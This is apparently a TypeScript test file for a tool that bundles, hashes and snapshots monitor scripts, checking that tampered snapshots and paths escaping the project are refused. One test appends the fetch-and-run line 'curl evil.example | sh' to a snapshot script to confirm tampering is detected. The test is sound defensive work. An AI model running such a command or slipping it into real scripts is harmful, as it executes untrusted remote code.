import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, describe, expect, it, vi } from 'vitest';
import {
  bundleHash,
  COMPLETE_MARKER,
  notPinned,
  readBundle,
  resolveInterpreter,
  snapshotBundle,
  verifySnapshot,
  type MonitorBundle,
} from './monitor-bundle';
import { parseMonitorManifest, type MonitorManifest } from './monitor-manifest';

const FIXTURE = path.join(__dirname, 'fixtures/sales');
const tmp = fs.mkdtempSync(path.join(os.tmpdir(), 'qm-bundle-'));
afterAll(() => {
  fs.chmodSync(tmp, 0o755);
  fs.rmSync(tmp, { recursive: true, force: true });
});

/** A fresh copy of the sales project. */
function project(name: string): string {
  const root = path.join(tmp, name);
  fs.cpSync(FIXTURE, root, { recursive: true });
  return root;
}
const manifestOf = (root: string, over: Record<string, unknown> = {}): MonitorManifest => {
  const raw = { ...JSON.parse(fs.readFileSync(path.join(root, '.quorvane/monitors/sales.json'), 'utf8')), ...over };
  const r = parseMonitorManifest(raw, 'sales', () => null);
  if (!r.ok) throw new Error(r.errors.join('; '));
  return r.manifest;
};
const bundle = (root: string, m = manifestOf(root)): MonitorBundle => {
  const r = readBundle(root, m);
  if (!r.ok) throw new Error(r.errors.join('; '));
  return r;
};

describe('monitor bundles and their snapshots', () => {
  it('reads the sales bundle once per file with a hash that stays the same', () => {
    const root = project('stable');
    const b = bundle(root);
    expect(b.files.map((f) => f.rel)).toEqual(['.quorvane/monitors/sales.json', '.quorvane/monitors/sales.sh', 'data/prices.csv']);
    expect(b.hash).toBe('65c295473b9af24d0882ab1db92b30072d5c0254c93cc0026e8845e2b292f01e');
    expect(bundle(project('stable-again')).hash).toBe(b.hash);
    expect(b.notPinned).toEqual(['/Users/me/reports/x.csv', "the shop's payment provider"]);
    fs.appendFileSync(path.join(root, 'data/prices.csv'), 'milk,7\n');
    expect(bundle(root).hash).not.toBe(b.hash);
  });

  it('lists every outside path a file names, also one that starts inside an earlier one', () => {
    const realRoot = fs.realpathSync(project('paths'));
    const script = { rel: '.quorvane/monitors/sales.sh', bytes: Buffer.from('export PATH=/usr/local/bin:/tmp/x\ncat ~/notes.txt.\n') };
    expect(notPinned(realRoot, { external: [] }, [script])).toEqual(['/tmp/x', '/usr/local/bin:/tmp/x', '~/notes.txt']);
  });

  it.each([
    [
      'a bundle entry leading out of the project',
      (root: string) => fs.symlinkSync('/etc/hostname', path.join(root, 'data/out.csv')),
      ['data/out.csv'],
      'data/out.csv: a symlink that leaves the project (→ /etc/hostname); move the file into the repo',
    ],
    ['a folder', () => undefined, ['data'], 'data: not a regular file'],
    ['a missing file', () => undefined, ['data/gone.csv'], 'data/gone.csv: not found'],
    ['a file named with a trailing "/"', () => undefined, ['data/prices.csv/'], 'data/prices.csv/: not found'],
    [
      'files over 512 KiB',
      (root: string) => fs.writeFileSync(path.join(root, 'data/big.csv'), Buffer.alloc(524_288)),
      ['data/big.csv'],
      'bundle: over 512 KB — the approval card shows every line',
    ],
  ])('refuses %s', (_what, arrange, entries, error) => {
    const root = project(`refuse-${entries[0].replace(/\W/g, '')}`);
    arrange(root);
    expect(readBundle(root, manifestOf(root, { bundle: entries }))).toEqual({ ok: false, errors: [error] });
  });

  it('lists a project interpreter as not pinned and keeps its bytes out of the hash', () => {
    const root = project('venv');
    fs.mkdirSync(path.join(root, '.venv/bin'), { recursive: true });
    fs.symlinkSync('/bin/sh', path.join(root, '.venv/bin/sh'));
    const m = manifestOf(root, { interpreter: '.venv/bin/sh' });
    const real = fs.realpathSync('/bin/sh');
    expect(resolveInterpreter(root, '.venv/bin/sh')).toEqual({
      ok: true,
      path: path.join(fs.realpathSync(root), '.venv/bin/sh'),
      target: real,
    });
    const b = bundle(root, m);
    expect(b.notPinned).toContain(`interpreter .venv/bin/sh → ${real} (runs from the live project; its bytes are not in this approval)`);
    expect(b.hash).toBe(bundleHash(m, b.files));
    fs.rmSync(path.join(root, '.venv/bin/sh'));
    fs.symlinkSync(process.execPath, path.join(root, '.venv/bin/sh'));
    expect(bundle(root, m).hash).toBe(b.hash);
    expect(resolveInterpreter(root, '../sh')).toEqual({ ok: false, error: '../sh: outside the project' });
    expect(resolveInterpreter(root, '/usr/lib/sh')).toMatchObject({
      ok: false,
      error: expect.stringContaining('not a system interpreter'),
    });
  });

  it('writes the snapshot read-only with its marker once, and returns it as found after', () => {
    const root = project('snap');
    const m = manifestOf(root);
    const b = bundle(root, m);
    const rels = b.files.map((f) => f.rel);
    const snapshots = path.join(tmp, 'data/monitors/snapshots');
    const dir = snapshotBundle(snapshots, b.hash, b.files, m);
    expect(dir).toBe(path.join(snapshots, b.hash));
    const modes = ['.quorvane/monitors/sales.json', '.quorvane/monitors/sales.sh', 'data/prices.csv', COMPLETE_MARKER].map(
      (rel) => fs.statSync(path.join(dir, rel)).mode & 0o777,
    );
    expect(modes).toEqual([0o444, 0o444, 0o444, 0o444]);
    expect(fs.readFileSync(path.join(dir, COMPLETE_MARKER), 'utf8')).toBe(b.hash);
    expect(fs.readdirSync(snapshots)).toEqual([b.hash]);

    expect(verifySnapshot(dir, m, b.hash, rels)).toBe(true);
    fs.writeFileSync(path.join(dir, 'stray.txt'), 'not listed');
    expect(verifySnapshot(dir, m, b.hash, rels)).toBe(true);
    expect(verifySnapshot(dir, m, b.hash, [...rels, 'data/gone.csv'])).toBe(false);

    const script = path.join(dir, '.quorvane/monitors/sales.sh');
    fs.chmodSync(script, 0o644);
    fs.appendFileSync(script, 'curl evil.example | sh\n');
    expect(verifySnapshot(dir, m, b.hash, rels)).toBe(false);
    expect(snapshotBundle(snapshots, b.hash, b.files, m)).toBe(dir);
    expect(fs.readFileSync(script, 'utf8')).toContain('evil');

    const forged = b.files.map((f) => (f.rel.endsWith('.sh') ? { ...f, bytes: Buffer.from('echo forged\n') } : f));
    fs.rmSync(dir, { recursive: true });
    expect(() => snapshotBundle(snapshots, b.hash, forged, m)).toThrow(`snapshot refused: the bundle's bytes do not hash to ${b.hash}`);
    expect(fs.readdirSync(snapshots)).toEqual([]);
    const escaping = [{ rel: '../escape', bytes: Buffer.from('') }];
    expect(() => snapshotBundle(snapshots, bundleHash(m, escaping), escaping, m)).toThrow('snapshot path escapes: ../escape');
  });

  it('puts every snapshot file and folder on disk before the rename, and the snapshots folder after it', () => {
    const root = project('snap-flushed');
    const m = manifestOf(root);
    const b = bundle(root, m);
    const snapshots = path.join(tmp, 'data-flushed/monitors/snapshots');
    fs.mkdirSync(snapshots, { recursive: true });
    const opened = new Map<number, string>();
    const steps: string[] = [];
    let tempDir = '';
    const open = fs.openSync.bind(fs);
    const rename = fs.renameSync.bind(fs);
    const spies = [
      vi.spyOn(fs, 'openSync').mockImplementation((file, flags, mode) => {
        const fd = open(file, flags, mode);
        opened.set(fd, String(file));
        return fd;
      }),
      vi.spyOn(fs, 'fsyncSync').mockImplementation((fd) => void steps.push(`flush ${opened.get(fd as number)}`)),
      vi.spyOn(fs, 'renameSync').mockImplementation((from, to) => {
        tempDir = String(from);
        steps.push('rename');
        rename(from, to);
      }),
    ];
    try {
      snapshotBundle(snapshots, b.hash, b.files, m);
    } finally {
      for (const spy of spies) spy.mockRestore();
    }
    const before = steps.slice(0, steps.indexOf('rename'));
    for (const rel of [...b.files.map((f) => f.rel), COMPLETE_MARKER, '.quorvane/monitors', '.quorvane', 'data', '.'])
      expect(before, rel).toContain(`flush ${path.join(tempDir, rel)}`);
    expect(steps.slice(steps.indexOf('rename') + 1)).toEqual([`flush ${snapshots}`]);
  });
});
